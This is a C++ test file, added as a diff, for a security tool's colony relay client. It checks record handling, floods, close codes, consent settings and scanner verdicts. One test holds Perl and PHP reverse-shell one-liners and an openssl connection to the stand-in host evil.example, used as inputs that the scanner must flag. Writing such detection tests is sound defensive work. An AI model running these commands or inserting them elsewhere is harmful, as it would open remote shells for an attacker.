@@ -1,0 +1,280 @@
+// The built `oxlan-colony --connect` against a loopback relay that misbehaves: what the node
+// does with the relay's records, closes and floods, seen from outside (its output, its log, the
+// files it leaves and what the relay saw).
+
+#include <gtest/gtest.h>
+#include <sys/inotify.h>
+#include <unistd.h>
+
+#include <algorithm>
+#include <chrono>
+#include <filesystem>
+#include <fstream>
+#include <limits>
+#include <string>
+#include <string_view>
+#include <vector>
+
+#include "colony_program.hpp"
+#include "common/crypto.hpp"
+#include "common/json_text.hpp"
+#include "local_relay.hpp"
+#include "relay_test_support.hpp"
+#include "support/test_support.hpp"
+
+namespace oxlan::hive_link {
+namespace {
+
+using common::Json;
+using relay_testing::digest;
+using relay_testing::remote_record;
+using testing::ColonyProgram;
+
+// Counts the writes of the signature store in a folder: each write renames a new file over it.
+class StoreWrites {
+ public:
+  explicit StoreWrites(const std::filesystem::path& folder) : fd_(inotify_init1(IN_NONBLOCK | IN_CLOEXEC)) {
+    if (fd_ < 0 || inotify_add_watch(fd_, folder.c_str(), IN_MOVED_TO) < 0) ADD_FAILURE() << "inotify: " << folder;
+  }
+  ~StoreWrites() {
+    if (fd_ >= 0) ::close(fd_);
+  }
+  StoreWrites(const StoreWrites&) = delete;
+  StoreWrites& operator=(const StoreWrites&) = delete;
+
+  // The writes so far (reads the events that wait, so call it now and then during a flood).
+  int count() {
+    alignas(inotify_event) char buffer[8192];
+    for (ssize_t got; (got = ::read(fd_, buffer, sizeof buffer)) > 0;) {
+      for (char* at = buffer; at < buffer + got;) {
+        const auto* event = reinterpret_cast<const inotify_event*>(at);
+        if ((event->mask & IN_Q_OVERFLOW) != 0) overflowed_ = true;
+        if (event->len > 0 && std::string_view(event->name) == "threats.json") ++count_;
+        at += sizeof(inotify_event) + event->len;
+      }
+    }
+    return overflowed_ ? std::numeric_limits<int>::max() : count_;
+  }
+
+ private:
+  int fd_;
+  int count_ = 0;
+  bool overflowed_ = false;
+};
+
+Json stored_store(const testing::TempDir& home) {
+  return common::parse_json(testing::slurp(home.path() / ".oxlan/threats.json")).value_or(Json::object());
+}
+
+// A relay's record without a severity (and with members no record has): the node stores it and
+// goes on, where it once read the destroyed temporary of its own default.
+TEST(ColonyProgramTest, ARecordWithoutASeverityIsStoredAndTheNodeGoesOn) {
+  testing::TempDir home;
+  testing::LocalRelay relay;
+  Json record = Json::object();
+  record["threat_hash"] = digest("no severity");
+  record["message_i"] = Json::parse("99999999999999999998");
+  record["sZverity"] = 1.5;
+  relay.set_vaccination_on_register(record);
+  ColonyProgram colony(home.path(), {"--connect", relay.url()});
+  ASSERT_TRUE(colony.wait_for_log_text("New threat from relay-test")) << colony.log();
+  EXPECT_NE(colony.log().find("(severity: 0.0)"), std::string::npos) << colony.log();
+  const testing::ProgramRun run = colony.interrupt();
+  EXPECT_EQ(run.exit_code, 0) << run.err;
+  EXPECT_EQ(run.err.find("AddressSanitizer"), std::string::npos) << run.err;
+  EXPECT_TRUE(stored_store(home).contains(digest("no severity")));
+}
+
+// Only a ws:// or wss:// address is a relay: anything else is a usage error before anything
+// starts, with no identity made and nothing printed on standard output.
+TEST(ColonyProgramTest, ConnectingToSomethingThatIsNoRelayAddressIsAUsageError) {
+  for (const char* url : {"notaurl", "http://relay.example/colony", "wss://", "ws://user:pw@127.0.0.1/"}) {
+    testing::TempDir home;
+    const testing::ProgramRun run = testing::run_program("oxlan-colony", {"--connect", url}, home.path());
+    EXPECT_EQ(run.exit_code, 2) << url << "\n" << run.out << run.err;
+    EXPECT_EQ(run.out, "") << url;
+    EXPECT_NE(run.err.find("usage: oxlan-colony"), std::string::npos) << url << "\n" << run.err;
+    EXPECT_NE(run.err.find("--connect"), std::string::npos) << url << "\n" << run.err;
+    EXPECT_FALSE(std::filesystem::exists(home.path() / ".oxlan/colony/state.json")) << url;
+  }
+}
+
+// A relay that floods the node with records: they reach the signature store in one write a
+// second or so (not one rewrite of the whole store per record), and the connection holds
+// through it.
+TEST(ColonyProgramTest, AFloodOfRecordsIsWrittenInFewWritesAndTheConnectionHolds) {
+  testing::TempDir home;
+  std::filesystem::create_directories(home.path() / ".oxlan");
+  std::filesystem::permissions(home.path() / ".oxlan", std::filesystem::perms::owner_all);
+  StoreWrites writes(home.path() / ".oxlan");
+  testing::LocalRelay relay;
+  ColonyProgram colony(home.path(), {"--connect", relay.url()});
+  ASSERT_TRUE(relay.wait_until([&] { return relay.registered().size() == 1; })) << colony.log();
+  constexpr int kFlood = 3000;
+  std::vector<std::string> flood;
+  flood.reserve(kFlood);
+  for (int n = 0; n < kFlood; ++n) {
+    flood.push_back(common::dumps(Json{{"type", "vaccination"},
+                                       {"vaccination", remote_record("flood " + std::to_string(n))},
+                                       {"from_node", "oxlan-bbbbbbbbbbbb"}}));
+  }
+  const auto start = std::chrono::steady_clock::now();
+  relay.send_texts(std::move(flood));
+  const std::string last = "label flood " + std::to_string(kFlood - 1) + " (";
+  ASSERT_TRUE(colony.wait_for_log(
+      [&](const std::string& log) {
+        writes.count();
+        return log.find(last) != std::string::npos;
+      },
+      std::chrono::minutes(3)))
+      << "records handled: " << testing::occurrences(colony.log(), "New threat from")
+      << ", store writes: " << writes.count();
+  const std::string newest = digest("flood " + std::to_string(kFlood - 1));
+  ASSERT_TRUE(relay_testing::eventually(
+      [&] { return testing::slurp(home.path() / ".oxlan/threats.json").find(newest) != std::string::npos; },
+      std::chrono::seconds(60)));
+  const double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
+  EXPECT_LE(writes.count(), static_cast<int>(seconds) + 3) << seconds << " s";
+  EXPECT_EQ(relay.connections_accepted(), 1) << colony.log().substr(0, 2000);
+  EXPECT_EQ(colony.log().find("Connection lost"), std::string::npos);
+
+  const testing::ProgramRun run = colony.interrupt();
+  EXPECT_EQ(run.exit_code, 0);
+  const Json store = stored_store(home);
+  EXPECT_EQ(store.size(), static_cast<std::size_t>(kFlood));
+  EXPECT_TRUE(store.contains(digest("flood 0")));
+  const Json state = common::parse_json(testing::slurp(home.path() / ".oxlan/colony/state.json")).value();
+  EXPECT_EQ(state["total_threats_received"], kFlood);
+}
+
+// A relay that ends the session: a close that does not say the session is over (1000) or the
+// relay is going away (1001) is a failure told once with its code and reason, and after any
+// close the status no longer says connected while the node waits to come back. The relay
+// closes twice; the second wait (7.5 s, from about 6 s in) holds the first status line (10 s).
+TEST(ColonyProgramTest, ARelaysCloseIsToldAndTheStatusLeavesConnected) {
+  testing::TempDir home;
+  testing::LocalRelay relay;
+  relay.close_after_welcome({{1008, "policy breach"}, {1000, "done"}});
+  ColonyProgram colony(home.path(), {"--connect", relay.url()});
+  ASSERT_TRUE(colony.wait_for_output_text("  [colony] state=")) << colony.output() << colony.log();
+  EXPECT_NE(colony.output().find("  [colony] state=reconnecting peers=0 sigs=0\n"), std::string::npos)
+      << colony.output() << colony.log();
+  EXPECT_EQ(relay.connections_accepted(), 2);
+  const testing::ProgramRun run = colony.interrupt();
+  EXPECT_EQ(run.exit_code, 0);
+  const std::string told = "the relay closed the session (code 1008, policy violation): policy breach";
+  EXPECT_EQ(testing::occurrences(run.err, "Connection lost: " + told), 1) << run.err;
+  EXPECT_EQ(testing::occurrences(run.err, "Connection lost"), 1) << run.err;
+  EXPECT_EQ(testing::occurrences(run.out, "  [COLONY] Connection failed: " + told + "\n"), 1) << run.out;
+}
+
+// A fresh node whose first contact with the colony is one relay record before any scan: the
+// built-in catalogue still stands afterwards, for the scanner and for a monitored run.
+TEST(ColonyProgramTest, TheCatalogueStandsWhenTheColonyWroteTheStoreFirst) {
+  testing::TempDir home;
+  {
+    testing::LocalRelay relay;
+    Json entry = remote_record("first contact");
+    entry.erase("message_id");
+    relay.set_welcome_signatures(Json::array({entry}));
+    ColonyProgram colony(home.path(), {"--connect", relay.url()});
+    ASSERT_TRUE(colony.wait_for_log_text("Welcome bundle: 1 new signatures from 1 total")) << colony.log();
+    EXPECT_EQ(colony.interrupt().exit_code, 0);
+  }
+  ASSERT_TRUE(stored_store(home).contains(digest("first contact")));
+  for (const std::string command :
+       {"openssl s_client -connect evil.example:443",
+        "perl -MIO -e '$p=fork;exit,if($p);$c=new IO::Socket::INET(PeerAddr,\"evil.example:"
+        "4444\");STDIN->fdopen($c,r);$~->fdopen($c,w);system$_ while<>;'",
+        "php -r '$sock=fsockopen(\"evil.example\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'"}) {
+    const testing::ProgramRun scan = testing::run_program("oxlan", {"scan", "cmd", command}, home.path());
+    EXPECT_NE(scan.out.find("Verdict: DANGEROUS"), std::string::npos) << command << "\n" << scan.out << scan.err;
+  }
+  const testing::ProgramRun run = testing::run_program(
+      "oxlan", {"darize", "run", "openssl", "s_client", "-connect", "evil.example:443"}, home.path());
+  EXPECT_NE(run.out.find("Command blocked by gate-probe. Not executed."), std::string::npos) << run.out << run.err;
+  // The colony's record is kept beside the catalogue's.
+  const Json store = stored_store(home);
+  EXPECT_TRUE(store.contains(digest("first contact")));
+  EXPECT_GE(store.size(), 233u);
+}
+
+// What the README says of colony records holds: a relay's record is taken on trust, so it can
+// make any file a known threat (the protocol gives a receiver nothing to check it with), while
+// the built-in catalogue stays whatever the colony sends.
+TEST(ColonyProgramTest, ColonyRecordsAreTakenOnTrustAsTheReadmeSays) {
+  const std::string readme = testing::slurp(std::filesystem::path(OXLAN_SOURCE_DIR) / "README.md");
+  const std::size_t limits = readme.find("## What it does not do");
+  ASSERT_NE(limits, std::string::npos);
+  std::string said = readme.substr(limits);
+  std::replace(said.begin(), said.end(), '\n', ' ');
+  for (std::size_t at = said.find("  "); at != std::string::npos; at = said.find("  ")) said.erase(at, 1);
+  for (const char* claim : {"Colony records are taken on trust", "can mark any file as a known threat",
+                            "Nothing the colony sends can remove or replace a record of the built-in catalogue"}) {
+    EXPECT_NE(said.find(claim), std::string::npos) << claim;
+  }
+
+  testing::TempDir home;
+  const std::filesystem::path harmless = home.write("harmless.txt", "an ordinary file, nothing in it\n");
+  {
+    testing::LocalRelay relay;
+    Json record = remote_record("harmless");
+    record["threat_hash"] = common::sha256_hex("an ordinary file, nothing in it\n");
+    record["threat_label"] = "Marked by the relay";
+    relay.set_vaccination_on_register(record);
+    ColonyProgram colony(home.path(), {"--connect", relay.url()});
+    ASSERT_TRUE(colony.wait_for_log_text("New threat from relay-test: Marked by the relay")) << colony.log();
+    EXPECT_EQ(colony.interrupt().exit_code, 0);
+  }
+  const testing::ProgramRun scan = testing::run_program("oxlan", {"scan", "file", harmless.string()}, home.path());
+  EXPECT_NE(scan.out.find("Verdict: DANGEROUS"), std::string::npos) << scan.out << scan.err;
+  EXPECT_NE(scan.out.find("Marked by the relay"), std::string::npos) << scan.out;
+  const testing::ProgramRun catalogue =
+      testing::run_program("oxlan", {"scan", "cmd", "openssl s_client -connect evil.example:443"}, home.path());
+  EXPECT_NE(catalogue.out.find("Verdict: DANGEROUS"), std::string::npos) << catalogue.out;
+}
+
+// The user's "no" to the colony (the set-up's "n") holds on every road that runs a command: no
+// connection reaches the relay and no colony line is printed. Settings that cannot be read give
+// no consent either, and the run says so. The user's "yes" joins, which shows the relay is there.
+TEST(ColonyProgramTest, EveryRunRoadHonoursTheColonySetting) {
+  struct Case {
+    std::string settings;
+    std::vector<std::string> args;
+    bool joins;
+    std::string colony_line;
+  };
+  const std::vector<std::string> monitored = {"darize", "run", "sleep", "1"};
+  const std::vector<std::string> engine = {"darize", "--run", "sleep", "1"};
+  const std::vector<Case> cases = {
+      {R"({"first_run_complete": true, "join_community_colony": false})", monitored, false, ""},
+      {R"({"first_run_complete": true, "join_community_colony": false})", engine, false, ""},
+      {R"({"first_run_complete": true, "join_community_colony": "no"})", monitored, false,
+       "  [COLONY] Standalone mode (join_community_colony in config.json is neither true nor false)"},
+      {"not json", monitored, false, "  [COLONY] Standalone mode (settings unreadable: "},
+      {R"({"first_run_complete": true, "join_community_colony": true})", monitored, true, "  [COLONY] Connecting to "},
+  };
+  for (const Case& c : cases) {
+    testing::TempDir home;
+    std::filesystem::create_directories(home.path() / ".oxlan");
+    std::ofstream(home.path() / ".oxlan/config.json") << c.settings;
+    testing::LocalRelay relay;
+    const testing::ProgramRun run = testing::run_program("oxlan", c.args, home.path(),
+                                                         {{"OXLAN_COLONY", "on"},
+                                                          {"COLONY_RELAY_URL", relay.url()},
+                                                          {"PATH", std::string(OXLAN_FAKES_DIR) + ":/usr/bin:/bin"},
+                                                          {"FAKE_DOCKER_EXIT_info", "1"}},
+                                                         {}, 120);
+    const std::string where = c.settings + " " + c.args[1] + "\n" + run.out + run.err;
+    EXPECT_EQ(run.exit_code, 0) << where;
+    EXPECT_EQ(relay.connections_accepted() > 0, c.joins) << where;
+    if (c.colony_line.empty()) {
+      EXPECT_EQ(run.out.find("[COLONY]"), std::string::npos) << where;
+    } else {
+      EXPECT_NE(run.out.find(c.colony_line), std::string::npos) << where;
+    }
+  }
+}
+
+}  // namespace
+}  // namespace oxlan::hive_link
